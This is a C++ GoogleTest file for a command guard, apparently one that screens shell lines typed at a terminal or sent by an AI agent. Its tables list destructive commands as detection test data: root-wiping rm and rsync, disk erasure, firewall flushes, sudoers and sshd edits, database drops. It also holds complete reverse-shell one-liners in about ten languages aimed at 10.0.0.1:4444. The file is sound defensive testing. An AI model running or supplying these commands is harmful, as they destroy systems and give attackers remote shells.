// A rule holds for every way of writing what it guards against: another
// option, another unit, another statement form, another quoting, each at the
// rule's own level; what cannot be read there is asked about.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "line_table.hpp"
#include "orv_guard/engine.hpp"

namespace orv_guard::engine {
namespace {

using model::GuardContext;
using model::Verdict;

// One row of a table given to expect. The rule must point to a string, if an empty one, because
// expect reads its first character to choose between the two kinds of answer.
struct Shape {
  const char* line;
  const char* rule;  // the strictest hit; "" where the line is asked about unread
};

// Fixture with two opposite helpers: expect wants a line held or asked about, expect_clean wants
// it let through. A rule that misses a spelling fails in the first, one that reaches a harmless
// neighbour in the second.
class RuleSpellings : public test_lines::LineTable {
 protected:
  // Each shape is answered as its rule's plain form is, typed and from the
  // agent; with no rule, it is unread: warned typed, asked from the agent.
  void expect(const std::vector<Shape>& shapes) const {
    for (const Shape& shape : shapes) {
      const Verdict typed = check(set, shape.line, server(model::Grade::Prod), terminal);
      const Verdict asked = check(set, shape.line, server(model::Grade::Dev), agent);
      if (*shape.rule) {
        // Calling front() on an empty list is undefined, so this must be an ASSERT. It returns
        // from expect alone: the later rows of the table go unchecked, while the calling test goes
        // on to its expect_clean.
        ASSERT_FALSE(typed.hits.empty()) << shape.line;
        EXPECT_EQ(typed.hits.front().rule_id, shape.rule) << shape.line;
        EXPECT_NE(typed.reason, model::Reason::Uncertain) << shape.line;
        // A lower bound: an answer stricter than Confirm passes too, so the table does not fix a
        // rule's exact level.
        EXPECT_GE(typed.action, Action::Confirm) << shape.line;
        EXPECT_EQ(asked.hits.empty() ? "" : asked.hits.front().rule_id, shape.rule) << shape.line;
      } else {
        // The hits are not looked at for an unread line. The unparseable mark is what tells doubt
        // about the text from a rule's own warning.
        EXPECT_GE(typed.action, Action::Warn) << shape.line;
        EXPECT_TRUE(typed.unparseable) << shape.line;
        EXPECT_GE(asked.action, Action::Confirm) << shape.line;
      }
    }
  }

  // Wants exactly Allow on a Prod server, so a line without a hit still fails when it is warned
  // about as unread. The lines are checked as typed; the agent's answer to them is not tested.
  void expect_clean(const std::vector<const char*>& lines) const {
    for (const char* line : lines) {
      const Verdict typed = check(set, line, server(model::Grade::Prod), terminal);
      EXPECT_EQ(typed.hits.empty() ? "" : typed.hits.front().rule_id, "") << line;
      EXPECT_EQ(typed.action, Action::Allow) << line;
    }
  }
};

TEST_F(RuleSpellings, FilesAndDisks) {
  // With -t the option names the destination, so the words left are all sources: mv -t /tmp/old
  // /etc moves /etc. GNU mv accepts --target as a prefix of --target-directory. An rsync that
  // deletes to match an empty source empties its destination, and ${D:?unset} gives D's value,
  // here /, when it is set.
  expect({
      {"mv -t /tmp/old /etc", "fs.mv-root"},
      {"mv --target-directory=/srv/trash /usr /opt", "fs.mv-root"},
      {"mv -ft /tmp /boot", "fs.mv-root"},
      {"mv --target /tmp -- /home", "fs.mv-root"},
      {"rsync -a --delete /tmp/empty/ /", "fs.rm-root"},
      {"mkdir -p /tmp/e && rsync -r --delete-before /tmp/e/ /etc/", "fs.rm-root"},
      {"rsync -a --del empty/ /usr", "fs.rm-root"},
      {"tar --remove-files -czf /srv/etc.tgz /etc", "fs.rm-root"},
      {"blkdiscard /dev/nvme0n1", "fs.write-device"},
      {"blkdiscard -f -o 0 -l 1G /dev/sdb", "fs.write-device"},
      {"rsync -a --remove-source-files /etc/ backup:/srv/etc/", "fs.mv-root"},
      {"nvme format /dev/nvme0n1", "fs.mkfs"},
      {"nvme format -s 1 /dev/nvme0n1", "fs.mkfs"},
      {"nvme sanitize -a 2 /dev/nvme0", "fs.mkfs"},
      {"sudo nvme delete-ns /dev/nvme0 -n 1", "fs.mkfs"},
      {"rm -rf \"${HOME:?}/\"", "fs.rm-root"},
      {"rm -rf ${HOME:-/root}", "fs.rm-root"},
      {"D=/; rm -rf \"${D:?unset}\"", "fs.rm-root"},
      {"rm -rf \"${HOME?}\"", "fs.rm-root"},
  });
  // The same options with a harmless path: /tmp as the target of mv rather than its source, a site
  // folder as rsync's destination, and ${HOME:?} followed by a deeper folder.
  expect_clean({"mv -t /srv/archive old.log older.log", "mv -t /tmp a b", "rsync -a --delete ./site/ /srv/www/",
                "rsync -av --delete build/ /srv/app/", "rsync -a --remove-source-files ./out/ /mnt/backup/",
                "nvme list", "nvme smart-log /dev/nvme0", "tar --remove-files -czf old.tgz /var/log/app/2026",
                "tar -czf /srv/etc.tgz /etc", "blkdiscard --help", "rm -rf \"${HOME:?}/.cache/pip\""});
}

TEST_F(RuleSpellings, SystemAndNetwork) {
  // The letter written to sysrq-trigger decides the rule: o powers off, b reboots. For ip and nft
  // a dash or /dev/stdin as the file means the commands come from the here-document or here-string
  // on the same line. usermod --loc is an unambiguous prefix of --lock, and chpasswd is held for
  // root on its second line as on its first.
  expect({
      {"echo o > /proc/sysrq-trigger", "sys.shutdown"},
      {"echo b > /proc/sysrq-trigger", "sys.reboot"},
      {"tee /proc/sysrq-trigger <<< o", "sys.shutdown"},
      {"ip -b - <<EOF\nlink set eth0 down\nEOF", "net.interface-down"},
      {"ip -batch /dev/stdin <<< 'link set dev eth0 down'", "net.interface-down"},
      {"nft 'flush ruleset'", "net.iptables-flush"},
      {"nft \"flush ruleset; add table inet t\"", "net.iptables-flush"},
      {"nft -f - <<< 'flush ruleset'", "net.iptables-flush"},
      {"systemctl stop ssh.socket", "sys.systemctl-stop"},
      {"systemctl disable --now sshd.socket", "sys.systemctl-stop"},
      {"systemctl restart ssh.socket", "net.ssh-config"},
      {"usermod --lock alice", "user.passwd-root"},
      {"usermod --loc alice", "user.passwd-root"},
      {"sed -i 's/^PermitRootLogin.*/PermitRootLogin yes/' /etc/ssh/sshd_config", "auth.sudoers"},
      {"sed --in-place=.bak -e 's/no/yes/' /etc/ssh/sshd_config", "auth.sudoers"},
      {"sed -Ei '/^root/d' /etc/passwd", "auth.sudoers"},
      {"perl -pi -e 's/no/yes/' /etc/ssh/sshd_config", "auth.sudoers"},
      {"ruby -i.bak -pe 'gsub(/x/, \"y\")' /etc/sudoers", "auth.sudoers"},
      {"echo 'root:hunter2' | chpasswd", "user.passwd-root"},
      {"chpasswd <<< 'root:x'", "user.passwd-root"},
      {"chpasswd <<EOF\nalice:a\nroot:b\nEOF", "user.passwd-root"},
  });
  // Near misses by one detail: -br is ip's brief output and not -b, --login shares only its first
  // letters with --lock, sed -n prints without -i to write back, and sshd_config.test in the
  // current folder is another file.
  expect_clean({"echo h > /proc/sysrq-trigger.txt", "ip -br addr", "ip -b cmds.txt", "nft list ruleset",
                "nft 'list ruleset'", "systemctl status ssh.socket", "usermod --login bob alice",
                "sed -n 's/^Port //p' /etc/ssh/sshd_config", "sed -i 's/a/b/' ./sshd_config.test",
                "echo 'alice:x' | chpasswd", "sed -n '1p' /etc/passwd",
                "perl -pi -e 's/a/b/' ./config.ini", "perl -ne 'print if /root/' /etc/passwd"});
}

TEST_F(RuleSpellings, ClustersAndClouds) {
  // Zero is judged as a number, so 00 counts, and in a JSON patch the field and its new value
  // stand under separate keys, path and value. These tools are written in Go, whose boolean flags
  // take 1 and T as well as true.
  expect({
      {"kubectl scale deploy web --replicas 0", "local.kubectl-scale-zero"},
      {"kubectl -n prod scale statefulset db --replicas=00", "local.kubectl-scale-zero"},
      {"kubectl patch deploy web -p '{\"spec\":{\"replicas\":0}}'", "local.kubectl-scale-zero"},
      {"kubectl patch deployment web --type=json -p '[{\"op\":\"replace\",\"path\":\"/spec/replicas\",\"value\":0}]'",
       "local.kubectl-scale-zero"},
      {"kubectl patch deploy/web --patch 'spec:\n  replicas: 0'", "local.kubectl-scale-zero"},
      {"terraform apply -auto-approve=1", "cloud.terminate"},
      {"terraform apply -auto-approve=true", "cloud.terminate"},
      {"terragrunt apply --auto-approve=T", "cloud.terminate"},
      {"kubectl delete pods --all=true", "k8s.delete-ns"},
      {"kubectl delete pods -A=1", "k8s.delete-ns"},
      {"kubectl replace --force=1 -f web.yaml", "local.kubectl-replace-force"},
  });
  expect_clean({"kubectl scale deploy web --replicas=10", "kubectl patch deploy web -p '{\"spec\":{\"replicas\":3}}'",
                "kubectl get pods --all-namespaces=false", "kubectl scale deploy web --replicas=1"});
  // Options set false stay off.
  EXPECT_TRUE(check(set, "terraform apply -auto-approve=false", server(model::Grade::Prod), terminal).hits.empty());
}

TEST_F(RuleSpellings, AContextSwitchedEarlierOnTheLineIsTheLatersCommandsContext) {
  const model::ServerCtx dev = server(model::Grade::Dev);
  // The baseline: the same command and server with no switch on the line. The checks below compare
  // with it instead of naming a level.
  const Action alone = check(set, "kubectl delete pod web-1", dev, terminal).action;
  for (const char* line : {"kubectl config use-context prod-eu && kubectl delete pod web-1",
                           "kubectx prod; kubectl delete pod web-1",
                           "kubectl config use-context prod-eu\nkubectl delete pod web-1"}) {
    EXPECT_GT(check(set, line, dev, terminal).action, alone) << line;
  }
  // A switch to another context, or one after the command, does not.
  for (const char* line : {"kubectl config use-context staging && kubectl delete pod web-1",
                           "kubectl delete pod web-1; kubectl config use-context prod-eu"}) {
    // Equal, not merely no stricter: a switch to staging must not lower the answer either.
    EXPECT_EQ(check(set, line, dev, terminal).action, alone) << line;
  }
}

TEST_F(RuleSpellings, DatabaseStatements) {
  // A join's ON is no WHERE, and an empty filter {} takes every document, however it is spaced.
  // The rows with an empty rule build their SQL from strings when it runs, so the statement is not
  // there to be read. A -- comment ends at the newline, so a DROP before it and a TABLE after it
  // are still one statement.
  expect({
      {"mysql -e 'DELETE t FROM t'", "db.delete-no-where"},
      {"mysql shop -e 'DELETE o, i FROM orders o JOIN items i ON i.order_id = o.id'", "db.delete-no-where"},
      {"mongosh app --eval 'db[\"dropDatabase\"]()'", "db.cli-flush"},
      {"mongosh --eval \"db['dropDatabase']()\"", "db.cli-flush"},
      {"mongosh app --eval 'db.users.deleteMany({})'", "db.cli-flush"},
      {"mongo app --eval 'db.sessions.remove( { } )'", "db.cli-flush"},
      {"cqlsh -e 'DROP KEYSPACE shop'", "db.drop-database"},
      {"mysql -e 'DELETE FROM t USING t'", "db.delete-no-where"},
      {"psql -c 'DELETE FROM orders o USING customers c'", "db.delete-no-where"},
      {"mongosh --eval 'db.users.drop()'", "db.cli-flush"},
      {"mongosh --eval 'db.getSiblingDB(\"app\").sessions.drop()'", "db.cli-flush"},
      {"mongosh --eval 'db[\"users\"][\"drop\"]()'", "db.cli-flush"},
      {"mysql -e \"SET @q = CONCAT('DROP ', 'TABLE t'); PREPARE s FROM @q; EXECUTE s\"", ""},
      {"psql -c \"DO \\$\\$ BEGIN EXECUTE 'DR' || 'OP TABLE t'; END \\$\\$\"", ""},
      {"psql <<'EOF'\nDO $$ BEGIN EXECUTE format('TRUNCATE %I', 'orders'); END $$;\nEOF", ""},
      {"psql -c 'DROP -- old\nTABLE t'", "db.drop-table"},
      {"psql <<'EOF'\nDELETE -- all of it\nFROM sessions;\nEOF", "db.delete-no-where"},
      {"mysql -e 'DROP -- x\nDATABASE shop'", "db.drop-database"},
  });
  // PREPARE q AS SELECT 1 spells its statement out, so unlike the EXECUTE rows above it can be
  // read and is let through.
  expect_clean({"mysql -e 'DELETE t FROM t WHERE t.id = 3'", "mongosh app --eval 'db.users.deleteMany({age: 3})'",
                "mongosh --eval 'db.stats()'", "psql -c 'DELETE FROM orders o USING customers c WHERE o.cid = c.id'",
                "mongosh --eval 'db.users.find().limit(1)'", "cqlsh -e 'DESCRIBE KEYSPACES'",
                "psql -c 'PREPARE q AS SELECT 1; EXECUTE q'", "psql -c 'SELECT 1 -- total'"});
}

TEST_F(RuleSpellings, ReverseShells) {
  // Neighbouring string literals join into one line, so a row needs its comma after the last
  // piece: without it the rule's id would become part of the line and rule would be null. The pipe
  // rows give a shell its input from the network and send its output back, by a second connection
  // or by a named pipe that closes the loop.
  expect({
      {"python3 -c 'import socket,subprocess,os;s=socket.socket(socket.AF_INET,socket.SOCK_STREAM);"
       "s.connect((\"10.0.0.1\",4444));os.dup2(s.fileno(),0);os.dup2(s.fileno(),1);subprocess.call([\"/bin/sh\",\"-i\"])'",
       "net.reverse-shell"},
      {"python3 -c 'import socket,pty,os;s=socket.socket();s.connect((\"h\",9));[os.dup2(s.fileno(),f) for f in (0,1,2)];"
       "pty.spawn(\"bash\")'",
       "net.reverse-shell"},
      {"perl -e 'use Socket;socket(S,PF_INET,SOCK_STREAM,getprotobyname(\"tcp\"));"
       "connect(S,sockaddr_in(4444,inet_aton(\"h\")));open(STDIN,\">&S\");exec(\"/bin/sh -i\");'",
       "net.reverse-shell"},
      {"ruby -rsocket -e 'f=TCPSocket.open(\"h\",4444).to_i;exec sprintf(\"/bin/sh -i <&%d >&%d 2>&%d\",f,f,f)'",
       "net.reverse-shell"},
      {"php -r '$s=fsockopen(\"h\",4444);exec(\"/bin/sh -i <&3 >&3 2>&3\");'", "net.reverse-shell"},
      {"node -e 'var net=require(\"net\"),cp=require(\"child_process\"),sh=cp.spawn(\"/bin/sh\",[]);"
       "var k=new net.Socket();k.connect(4444,\"h\",function(){k.pipe(sh.stdin);sh.stdout.pipe(k)})'",
       "net.reverse-shell"},
      {"node -e \"var net=require('net'),c=require('child_process').spawn('cmd.exe');"
       "var k=net.connect(4444,'h',function(){k.pipe(c.stdin);c.stdout.pipe(k)})\"",
       "net.reverse-shell"},
      {"socat tcp:10.0.0.1:4444 exec:/bin/sh", "net.reverse-shell"},
      {"socat EXEC:'bash -li',pty,stderr,setsid TCP:h:4444", "net.reverse-shell"},
      {"rm -f /tmp/f; mkfifo /tmp/f; cat /tmp/f | /bin/sh -i 2>&1 | nc 10.0.0.1 4444 > /tmp/f", "net.reverse-shell"},
      {"mkfifo p; sh < p | nc h 4444 > p", "net.reverse-shell"},
      {"nc h 4444 | /bin/bash | nc h 4445", "net.reverse-shell"},
      {"telnet h 4444 | sh | telnet h 4445", "net.reverse-shell"},
      {"gawk 'BEGIN { s = \"/inet/tcp/0/h/4444\"; while ((s |& getline c) > 0) { while ((c |& getline l) > 0) "
       "print l |& s; close(c) } }'",
       "net.reverse-shell"},
      {"lua -e \"local t = require('socket').tcp(); t:connect('h', 4444); os.execute('/bin/sh -i <&3 >&3')\"",
       "net.reverse-shell"},
  });
  // A part is missing in these: socat joins two sockets with no shell, bash backup.sh sends its
  // output but takes no input from nc, and the Python line opens no connection.
  expect_clean({"socat TCP-LISTEN:8080,fork TCP:localhost:80", "socat - UNIX-CONNECT:/run/app.sock",
                "python3 -c 'import socket; print(socket.gethostname())'", "bash backup.sh | nc backup 9000",
                "echo stats | nc localhost 11211", "mkfifo /tmp/pipe", "nc -zv db1 5432"});
}

}  // namespace
}  // namespace orv_guard::engine
